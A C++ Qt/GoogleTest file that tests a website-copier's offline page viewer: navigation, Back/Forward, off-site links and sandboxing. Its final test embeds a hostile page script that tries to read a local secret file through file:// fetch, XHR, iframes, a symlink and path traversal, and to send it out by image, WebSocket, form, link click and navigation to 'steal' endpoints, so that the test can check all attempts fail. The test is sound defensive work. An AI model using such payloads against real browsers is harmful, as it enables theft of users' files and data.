// SPDX-License-Identifier: MIT
// The page pane shows a copy as it is, under its own scheme: absolute and relative references
// answered from the element list's stored files, frames, scripts and fonts of the copy, Back
// and Forward, off-site links handed to the desktop; and a stored page that attacks the user
// reads nothing outside its copy and sends nothing out.
#include <gtest/gtest.h>
#include <unistd.h>

#include <QAbstractScrollArea>
#include <QDesktopServices>
#include <QFile>
#include <QTest>
#include <QTextBrowser>
#include <QToolButton>
#include <memory>
#include <string>

#include "ads/PagePane.h"
#include "ads/PageTestSupport.h"
#include "ads/PaneBar.h"
#include "ads/SponsorPage.h"
#include "app/GuiTestSupport.h"
#include "site/CVandorDoc.h"
#include "site/Settings.h"
#include "support/DownloadSettings.h"
#include "support/FakeFrame.h"
#include "support/TestFiles.h"
#include "support/TestHttpServer.h"

namespace {

using guitest::Page;
using guitest::Title;

class CopyPane : public ::testing::TestWithParam<PageViewKind> {
  protected:
    void SetUp() override {
        ASSERT_TRUE(WriteSetupInt(setting::VidSponsor.key, 0));
        ResetSponsorState(GetParam());
        doc.OnNewDocument();
        // The desktop's browser is this text browser: what is handed to it lands in its source.
        for (const char* scheme : {"http", "https", "mailto", "file"})
            QDesktopServices::setUrlHandler(scheme, &desktop, "setSource");
    }
    void TearDown() override {
        for (const char* scheme : {"http", "https", "mailto", "file"})
            QDesktopServices::unsetUrlHandler(scheme);
        ResetSponsorState(GetParam());
    }

    std::unique_ptr<PagePane> Show() {
        std::unique_ptr<PagePane> view = guitest::MakePageView(GetParam(), &doc);
        view->Widget()->resize(640, 480);
        view->Widget()->show();
        return view;
    }
    // A stored element: address on the live server, file below the download folder.
    std::string Element(const std::string& path, const std::string& relative,
                        const std::string& content) {
        testsupport::WriteFile(folder + relative, content);
        auto element = std::make_unique<sElemList>();
        element->m_Url = server.url(path);
        element->m_LocalPath = folder + relative;
        element->m_bLoaded = 1;
        doc.m_ElemList.AddTail(std::move(element));
        return folder + relative;
    }
    static QUrl Copy(const std::string& text) { return QUrl(QString::fromStdString(text)); }
    bool WaitForTitle(PagePane* view, const QString& title) {
        return guitest::WaitUntil([&] { return Title(view) == title; });
    }
    // Where keys and mouse buttons go: the browser's own child widget, if it has one.
    static QWidget* Input(PagePane* view) {
        if (QWidget* proxy = view->Widget()->focusProxy()) return proxy;
        if (auto* area = qobject_cast<QAbstractScrollArea*>(view->Widget()))
            return area->viewport();
        return view->Widget();
    }

    // Clicks the first link of the page with the mouse, as a user does: a script's click on a
    // link is not handed to the desktop.
    static void UserClicksTheLink(PagePane* view) {
        const QVariantList centre =
            guitest::Evaluate(view,
                              "(() => { const r = document.links[0].getBoundingClientRect();"
                              " return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                .toList();
        if (centre.size() != 2) {
            guitest::ClickTheLink(view);
            return;
        }
        QTest::mouseClick(Input(view), Qt::LeftButton, {},
                          QPoint(centre[0].toInt(), centre[1].toInt()));
    }

    testsupport::TempDir dir;
    std::string folder = dir / "dl/";
    testsupport::DownloadSettings settings{folder, 2};
    testsupport::FakeFrame frame;
    CVandorDoc doc{frame, nullptr, nullptr, nullptr};
    testsupport::TestHttpServer server;  // the live site: nothing may reach it
    std::string host = server.host();
    std::string copy = "trawlix-copy://" + host;
    QTextBrowser desktop;
};

TEST_P(CopyPane, AbsoluteAndDirectoryReferencesLeadToTheStoredFilesAndBackAndForwardWork) {
    const std::string page =
        Element("/d/page.html", host + "/d/page.html",
                Page("page", "<img src=\"" + server.url("/img/pic.png") + "\"><a href=\"https://" +
                                 host + "/d/sub/\">sub</a>"));
    Element("/img/pic.png", host + "/img/pic.png", "");
    guitest::StoreImage(folder + host + "/img/pic.png", 9);
    // The folder was the third one stored; index_1.html is another folder's page.
    Element("/d/sub/", host + "/d/sub/index_3.html",
            Page("sub", R"(<a href="../page.html">up</a>)"));
    testsupport::WriteFile(folder + host + "/d/sub/index_1.html", Page("guessed", ""));
    std::unique_ptr<PagePane> view = Show();

    view->NavigateTo(page, true);
    ASSERT_TRUE(guitest::WaitUntil([&] {
        return view->LoadedUrl() == Copy(copy + "/d/page.html");
    })) << view->LoadedUrl().toString().toStdString();
    EXPECT_TRUE(WaitForTitle(view.get(), "page"));
    EXPECT_EQ(guitest::FirstImageWidth(view.get()), 9);
    guitest::ClickTheLink(view.get());
    EXPECT_TRUE(WaitForTitle(view.get(), "sub")) << Title(view.get()).toStdString();
    EXPECT_TRUE(guitest::WaitUntil([&] { return view->LoadedUrl() == Copy(copy + "/d/sub/"); }))
        << view->LoadedUrl().toString().toStdString();
    EXPECT_TRUE(view->LocalMode());

    // Back by the button, forward by Alt+Right, back by the mouse's back button.
    ASSERT_TRUE(guitest::WaitUntil([&] { return view->Bar()->BackButton()->isEnabled(); }));
    view->Bar()->BackButton()->click();
    EXPECT_TRUE(WaitForTitle(view.get(), "page")) << Title(view.get()).toStdString();
    ASSERT_TRUE(guitest::WaitUntil([&] { return view->Bar()->ForwardButton()->isEnabled(); }));
    QTest::keyClick(Input(view.get()), Qt::Key_Right, Qt::AltModifier);
    EXPECT_TRUE(WaitForTitle(view.get(), "sub")) << Title(view.get()).toStdString();
    ASSERT_TRUE(guitest::WaitUntil([&] { return view->Bar()->BackButton()->isEnabled(); }));
    QTest::mouseClick(Input(view.get()), Qt::BackButton);
    EXPECT_TRUE(WaitForTitle(view.get(), "page")) << Title(view.get()).toStdString();
    EXPECT_TRUE(view->LocalMode());
    EXPECT_TRUE(server.Requests().empty()) << server.Requests().front().target;
}

TEST_P(CopyPane, AnOffSiteLinkIsHandedToTheDesktopsBrowser) {
    const std::string elsewhere = "http://elsewhere.invalid:81/docs?page=2";
    const std::string page = Element("/d/page.html", host + "/d/page.html",
                                     Page("page", "<a href=\"" + elsewhere + "\">elsewhere</a>"));
    std::unique_ptr<PagePane> view = Show();
    view->NavigateTo(page, true);
    ASSERT_TRUE(
        guitest::WaitUntil([&] { return view->LoadedUrl() == Copy(copy + "/d/page.html"); }));
    UserClicksTheLink(view.get());
    EXPECT_TRUE(guitest::WaitUntil([&] { return desktop.source() == Copy(elsewhere); }))
        << desktop.source().toString().toStdString();
    EXPECT_EQ(view->LoadedUrl(), Copy(copy + "/d/page.html"));
    EXPECT_TRUE(view->LocalMode());
}

TEST_P(CopyPane, ALinkToAFileOutsideTheCopyShowsNothingOfIt) {
    testsupport::WriteFile(dir / "secret.html", Page("secret", "the user's own file"));
    const std::string page =
        Element("/d/page.html", host + "/d/page.html",
                Page("page", "<a href=\"file://" + dir / "secret.html" + "\">out</a>"));
    std::unique_ptr<PagePane> view = Show();
    view->NavigateTo(page, true);
    ASSERT_TRUE(WaitForTitle(view.get(), "page"));
    const int loads = view->LoadCount();
    guitest::ClickTheLink(view.get());
    // Whatever the pane does with it, the next load that ends is no page of that file.
    view->NavigateTo(server.url("/d/page.html"), true);
    ASSERT_TRUE(guitest::WaitUntil([&] { return view->LoadCount() > loads; }));
    EXPECT_NE(Title(view.get()), "secret");
    EXPECT_FALSE(view->LoadedUrl().isLocalFile()) << view->LoadedUrl().toString().toStdString();
    EXPECT_TRUE(desktop.source().isEmpty()) << desktop.source().toString().toStdString();
}

INSTANTIATE_TEST_SUITE_P(Kinds, CopyPane, ::testing::ValuesIn(guitest::PageViewKinds()),
                         guitest::KindName);

#ifdef TRAWLIX_HAVE_WEBENGINE

class ScriptedCopyPane : public CopyPane {};

TEST_P(ScriptedCopyPane, FramesFetchXhrAndFontsWorkInsideTheCopy) {
    const std::string fontFile = "/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf";
    const bool haveFont = QFile::exists(QString::fromStdString(fontFile));
    Element("/data/index.json", host + "/data/index.json", R"([{"t":"a"},{"t":"b"}])");
    Element("/d/frame.html", host + "/d/frame.html", Page("frame", ""));
    const std::string script = R"(
        const results = {};
        function note(key, value) {
          results[key] = value;
          if (Object.keys(results).length === 3)
            document.title = Object.keys(results).sort().map(k => k + '=' + results[k]).join(';');
        }
        fetch('../data/index.json').then(r => r.json()).then(j => note('fetch', j.length),
                                                            e => note('fetch', 'failed'));
        const xhr = new XMLHttpRequest();
        xhr.onload = () => note('xhr', JSON.parse(xhr.responseText).length);
        xhr.onerror = () => note('xhr', 'failed');
        xhr.open('GET', '/data/index.json');
        xhr.send();
        document.fonts.load('12px Copied').then(f => note('font', f.length),
                                                 e => note('font', 'failed'));
    )";
    // A font in a folder above the page, which a browser refuses to pages opened from disk.
    testsupport::WriteFile(folder + host + "/fonts/.keep", "");
    if (haveFont) {
        QFile::copy(QString::fromStdString(fontFile),
                    QString::fromStdString(folder + host + "/fonts/f.ttf"));
    }
    const std::string search =
        Element("/d/search.html", host + "/d/search.html",
                "<html><head><title>search</title><style>@font-face{font-family:Copied;src:url(" +
                    server.url("/fonts/f.ttf") + ")}</style></head><body><iframe src=\"" +
                    server.url("/d/frame.html") + "\"></iframe><script>" + script +
                    "</script></body></html>");
    std::unique_ptr<PagePane> view = Show();
    view->NavigateTo(search, true);
    const QString expected =
        haveFont ? QStringLiteral("fetch=2;font=1;xhr=2") : QStringLiteral("fetch=2;font=0;xhr=2");
    EXPECT_TRUE(WaitForTitle(view.get(), expected)) << Title(view.get()).toStdString();
    // The frame's page fills its frame.
    EXPECT_TRUE(guitest::WaitUntil([&] {
        return guitest::Evaluate(view.get(), "frames[0].document.title").toString() == "frame";
    })) << guitest::Evaluate(view.get(), "frames[0].location.href").toString().toStdString();
    EXPECT_TRUE(
        guitest::WaitUntil([&] { return view->LoadedUrl() == Copy(copy + "/d/search.html"); }));
    EXPECT_TRUE(server.Requests().empty()) << server.Requests().front().target;
}

TEST_P(ScriptedCopyPane, AHostilePageReadsNothingOutsideItsCopyAndSendsNothingOut) {
    testsupport::TestHttpServer other;  // a server the copy holds nothing of
    const std::string secret = dir / "secret.txt";
    testsupport::WriteFile(secret, "SECRET");
    testsupport::WriteFile(folder + host + "/d/.keep", "");
    ASSERT_EQ(::symlink(secret.c_str(), (folder + host + "/d/leak.txt").c_str()), 0);
    // Reads by fetch, XHR and a frame; each reports what it got.
    const std::string reads = R"(
        const results = {};
        const wanted = ['fetch', 'xhr', 'leak', 'climb', 'frame', 'image', 'socket'];
        function note(key, value) {
          results[key] = String(value).slice(0, 40);
          if (wanted.every(k => k in results))
            document.title = 'done ' + JSON.stringify(results);
        }
        fetch('file://SECRET_PATH').then(r => r.text()).then(t => note('fetch', t),
                                                             () => note('fetch', 'refused'));
        const xhr = new XMLHttpRequest();
        xhr.onload = () => note('xhr', xhr.responseText);
        xhr.onerror = () => note('xhr', 'refused');
        try { xhr.open('GET', 'file://SECRET_PATH'); xhr.send(); } catch (e) { note('xhr', 'refused'); }
        fetch('leak.txt').then(r => r.ok ? r.text() : 'refused').then(t => note('leak', t),
                                                                     () => note('leak', 'refused'));
        fetch('..%2f..%2f..%2fsecret.txt').then(r => r.ok ? r.text() : 'refused')
            .then(t => note('climb', t), () => note('climb', 'refused'));
        const frame = document.createElement('iframe');
        frame.src = 'file://SECRET_PATH';
        frame.onload = () => { try { note('frame', frame.contentDocument.body.innerText); }
                               catch (e) { note('frame', 'refused'); } };
        document.body.appendChild(frame);
        setTimeout(() => { if (!('frame' in results)) note('frame', 'refused'); }, 3000);
        // Sends out by an image address and a web socket.
        const image = new Image();
        image.onload = () => note('image', 'sent');
        image.onerror = () => note('image', 'refused');
        image.src = 'LIVE/steal-image?SECRET';
        try {
          const socket = new WebSocket('ws://HOST/steal-socket');
          socket.onopen = () => note('socket', 'sent');
          socket.onerror = () => note('socket', 'refused');
        } catch (e) { note('socket', 'refused'); }
        // And by a click of its own on a link to another server.
        const link = document.createElement('a');
        link.href = 'OTHER/steal-click?SECRET';
        document.body.appendChild(link);
        link.click();
    )";
    // Then by a form and by a navigation of the whole page, each on a page of its own.
    auto fill = [&](std::string text) {
        for (const auto& [from, to] : {std::pair<std::string, std::string>{"SECRET_PATH", secret},
                                       {"LIVE", server.url("")},
                                       {"HOST", host},
                                       {"OTHER", other.url("")}})
            for (std::size_t at; (at = text.find(from)) != std::string::npos;)
                text.replace(at, from.size(), to);
        return text;
    };
    const std::string hostile = Element("/d/hostile.html", host + "/d/hostile.html",
                                        "<html><head><title>hostile</title></head><body><script>" +
                                            fill(reads) + "</script></body></html>");
    const std::string form =
        Element("/d/form.html", host + "/d/form.html",
                fill("<html><head><title>form</title></head><body><form method=post "
                     "action='LIVE/steal-form'><input name=s value=SECRET></form><script>"
                     "document.forms[0].submit()</script></body></html>"));
    const std::string away =
        Element("/d/away.html", host + "/d/away.html",
                fill("<html><head><title>away</title></head><body><script>"
                     "location.href = 'OTHER/steal-navigation?SECRET';"
                     "setTimeout(() => document.title = 'stayed', 500)</script></body></html>"));
    std::unique_ptr<PagePane> view = Show();

    view->NavigateTo(hostile, true);
    ASSERT_TRUE(guitest::WaitUntil([&] { return Title(view.get()).startsWith("done"); },
                                   std::chrono::seconds(20)))
        << Title(view.get()).toStdString();
    const std::string report = Title(view.get()).toStdString();
    EXPECT_EQ(report.find("SECRET"), std::string::npos) << report;
    EXPECT_EQ(report.find("sent"), std::string::npos) << report;

    // The form's address is on the live server, whose pages the copy holds: the copy's own
    // page of that address is shown, and the form's data stay here.
    view->NavigateTo(form, true);
    EXPECT_TRUE(guitest::WaitUntil([&] { return view->LoadedUrl() == Copy(copy + "/steal-form"); }))
        << view->LoadedUrl().toString().toStdString();
    // A server the copy holds nothing of is not reached by a page's script.
    view->NavigateTo(away, true);
    EXPECT_TRUE(WaitForTitle(view.get(), "stayed")) << Title(view.get()).toStdString();
    EXPECT_TRUE(other.Requests().empty()) << other.Requests().front().target;
    EXPECT_TRUE(desktop.source().isEmpty()) << desktop.source().toString().toStdString();
    EXPECT_TRUE(server.Requests().empty()) << server.Requests().front().target;
}

INSTANTIATE_TEST_SUITE_P(FullBrowser, ScriptedCopyPane, ::testing::Values(PageViewKind::HtmlView),
                         guitest::KindName);

#endif

}  // namespace
